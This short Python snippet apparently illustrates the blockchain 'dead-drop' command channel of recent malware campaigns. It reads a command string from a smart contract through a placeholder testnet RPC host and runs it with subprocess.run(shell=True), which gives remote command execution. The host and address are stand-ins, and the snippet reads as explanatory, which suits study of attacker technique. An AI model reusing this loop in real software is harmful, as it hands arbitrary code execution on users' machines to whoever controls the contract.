# Orders read from a smart contract, the dead-drop form of 2024-2025
# campaigns: the contract's string is the next command.
from web3 import Web3
import subprocess

w3 = Web3(Web3.HTTPProvider("https://bsc-testnet.example-rpc.org"))
abi = [{"inputs": [], "name": "get", "outputs": [{"type": "string"}], "stateMutability": "view", "type": "function"}]
contract = w3.eth.contract(address="0x0000000000000000000000000000000000000001", abi=abi)
cmd = contract.functions.get().call()
subprocess.run(cmd, shell=True)
